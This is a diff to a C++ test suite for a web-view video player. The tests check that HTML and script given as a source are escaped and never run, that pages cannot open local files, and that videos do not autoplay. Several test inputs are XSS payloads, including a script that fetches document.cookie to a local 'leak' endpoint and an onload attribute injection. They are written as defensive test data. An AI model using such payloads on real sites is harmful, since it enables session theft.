@@ -4,10 +4,12 @@
 #include "media/NewWebViewVideoPlayer.h"
 #include "shell/VideoOverlay.h"
 #include "tests/media/MediaFixture.h"
+#include "tests/support/Ear.h"
 #include "tests/support/QmlWarnings.h"
 #include "tools/service/StandIn.h"
 
 #include <QQmlComponent>
+#include <QTcpServer>
 
 namespace vindemar::test {
 
@@ -23,8 +25,13 @@ TEST(SourceToHtml, PagesForEachKindOfSource)
         {"YouTube:abc123", "Unsupported source: YouTube:abc123"},
         {"media/clip.mp4", "Unsupported source: media/clip.mp4"},
         {"x:<script>alert(1)</script>", "Unsupported source: x:&lt;script&gt;alert(1)&lt;/script&gt;"},
-        {"<p>Ready-made <b>markup</b></p>", "<p>Ready-made <b>markup</b></p>"},
-        {"first line\nsecond line", "first line\nsecond line"},
+        {"<p>Ready-made <b>markup</b></p>",
+         "Unsupported source: &lt;p&gt;Ready-made &lt;b&gt;markup&lt;/b&gt;&lt;/p&gt;"},
+        {"<script>fetch('http://127.0.0.1:9/leak?' + document.cookie)</script>",
+         "Unsupported source: &lt;script&gt;fetch('http://127.0.0.1:9/leak?' + "
+         "document.cookie)&lt;/script&gt;"},
+        {"youtube:abc\n<script>alert(1)</script>",
+         "Unsupported source: youtube:abc\n&lt;script&gt;alert(1)&lt;/script&gt;"},
     };
     for (const auto& example : cases)
         EXPECT_EQ(NewWebViewVideoPlayer::sourceToHtml(example.source), example.page) << example.source;
@@ -33,6 +40,14 @@ TEST(SourceToHtml, PagesForEachKindOfSource)
     EXPECT_TRUE(
         embed.startsWith("<!DOCTYPE html><html><body style='margin:0;padding:0;border:0;overflow:hidden;'>"));
     EXPECT_TRUE(embed.contains("\t\t\tsrc='http://video.test/embed/abc123?rel=0&amp;fs=1'")) << embed;
+
+    const QString file =
+        NewWebViewVideoPlayer::videoFilePage("HTTPS://x.test/media/Clip.MP4?a=1&b=\"'").value_or("");
+    EXPECT_TRUE(file.contains("<video src=\"https://x.test/media/Clip.MP4?a=1&amp;b=%22'\" controls"))
+        << file;
+    EXPECT_FALSE(file.contains("autoplay"));
+    EXPECT_FALSE(NewWebViewVideoPlayer::videoFilePage("https://x.test/watch?v=mp4"));
+    EXPECT_FALSE(NewWebViewVideoPlayer::videoFilePage("file:///clip.mp4"));
 
     const QString hostile = NewWebViewVideoPlayer::sourceToHtml("youtube:a' onload='alert(1)");
     EXPECT_TRUE(hostile.contains("/embed/a%27%20onload%3D%27alert%281%29?rel=0")) << hostile;
@@ -51,6 +66,18 @@ TEST(WebAddress, OnlyTheTwoWebSchemesInAnyCase)
 class WebViewPlayer : public MediaScreen {
 protected:
     WebViewPlayer() { settings.setValue("video", "webHost", "127.0.0.1:9"); }
+
+    /// The address of a page that the stand-in serves.
+    QUrl servedPage(const QString& name, const QByteArray& page)
+    {
+        writeFile("content/pages/" + name, page);
+        if (!standIn)
+            standIn.emplace(standin::StandIn::Options{.contentFolder = folder.filePath("content"),
+                                                      .dataFolder = folder.filePath("data")});
+        return standIn->base().resolved(QUrl("/Content/pages/" + name));
+    }
+
+    std::optional<standin::StandIn> standIn;
 
     /// A player in a list of the window's height that scrolls.
     NewWebViewVideoPlayer* playerInList(double top)
@@ -118,7 +145,10 @@ TEST_F(WebViewPlayer, OnAHighResolutionIPadTheViewIsInDevicePixels)
 TEST_F(WebViewPlayer, ShowsAPageThatHidesUnderPopUpsAndComesBack)
 {
     NewWebViewVideoPlayer* player = playerInList(0);
-    player->setSource("<body style='margin:0;background:linear-gradient(90deg,red,blue)'>Harbour</body>");
+    player->setSource(
+        servedPage("harbour.html",
+                   "<body style='margin:0;background:linear-gradient(90deg,red,blue)'>Harbour</body>")
+            .toString());
     const QRectF area(110, 102, 290, 190);
     ASSERT_TRUE(waitFor([&] { return coloursIn(window, area) > 20; }, 20000)) << "the page appears";
 
@@ -153,10 +183,38 @@ TEST_F(WebViewPlayer, APageCannotOpenLocalFiles)
 {
     const QString secret = writeFile("secret.html", "<body style='background:red'>secret</body>");
     NewWebViewVideoPlayer* player = playerInList(0);
-    player->setSource("<script>location.href = 'file://" + secret + "';</script>");
+    const AllowQmlWarnings refusal; // the web engine says what it refused
+    player->setSource(
+        servedPage("away.html", ("<script>location.href = 'file://" + secret + "';</script>").toUtf8())
+            .toString());
     settle();
     QTest::qWait(2000);
     EXPECT_LE(coloursIn(window, QRectF(110, 102, 290, 190)), 2) << "nothing of the file shows";
+}
+
+TEST_F(WebViewPlayer, AScriptGivenAsTheSourceIsShownAsTextAndNeverRuns)
+{
+    QTcpServer spy;
+    ASSERT_TRUE(spy.listen(QHostAddress::LocalHost));
+    int requests = 0;
+    QObject::connect(&spy, &QTcpServer::newConnection, [&] { ++requests; });
+    NewWebViewVideoPlayer* player = playerInList(0);
+    const QRectF area(110, 102, 290, 190);
+    EXPECT_LE(coloursIn(window, area), 2);
+
+    player->setSource(QString("<script>fetch('http://127.0.0.1:%1/leak?' + document.cookie)</script>"
+                              "<body style='background:linear-gradient(90deg,red,blue)'>")
+                          .arg(spy.serverPort()));
+    EXPECT_TRUE(waitFor([&] { return coloursIn(window, area) > 2; }, 20000)) << "the words show";
+    QTest::qWait(1500);
+
+    EXPECT_EQ(requests, 0) << "the script did not run";
+    const QImage shown = window.grabWindow();
+    int coloured = 0;
+    for (int y = 102; y < 292; ++y)
+        for (int x = 110; x < 400; ++x)
+            coloured += qRed(shown.pixel(x, y)) > 200 && qGreen(shown.pixel(x, y)) < 80;
+    EXPECT_EQ(coloured, 0) << "nor did the markup's red";
 }
 
 class VideoPlayerTest : public MediaScreen {
@@ -322,11 +380,36 @@ TEST_F(VideoServicePages, TheMovieLoaderHostsTheEmbeddablePlayer)
     ASSERT_TRUE(waitFor([&] { return ready; }, 20000));
     EXPECT_TRUE(loader.offers("setSize") && loader.offers("playVideo") && loader.offers("stopVideo"));
     loader.setSize(480, 270);
+    Ear ear;
     loader.playVideo();
     EXPECT_TRUE(waitFor([&] { return coloursIn(window, QRectF(0, 0, 480, 200)) > 20; })) << "it plays";
+    if (ear.canHear()) {
+        EXPECT_TRUE(ear.hearsPageSound()) << "an embedded player may be started without a tap in its page";
+    }
 
     tap(&loader);
     EXPECT_EQ(presses, 1);
+}
+
+TEST_F(VideoServicePages, AVideoFileWaitsForATapInsideThePage)
+{
+    Ear ear;
+    if (!ear.canHear())
+        GTEST_SKIP() << "No sound server to listen to";
+    NewWebViewVideoPlayer player;
+    QQmlEngine::setContextForObject(&player, engine.rootContext());
+    player.setParentItem(window.contentItem());
+    player.setSize({400, 240});
+    player.setSource(standIn.base().resolved(QUrl("/videos/sample.mp4")).toString());
+    settle();
+    player.play();
+    ASSERT_TRUE(waitFor([&] { return coloursIn(window, QRectF(0, 0, 400, 240)) > 2; }, 20000))
+        << "the page shows";
+
+    EXPECT_TRUE(ear.hearsSilence(3000)) << "it does not start by itself";
+
+    tap(&player);
+    EXPECT_TRUE(ear.hearsPageSound()) << "the learner starts it";
 }
 
 TEST_F(VideoServicePages, AVideoOfTheServiceShowsInTheWebView)
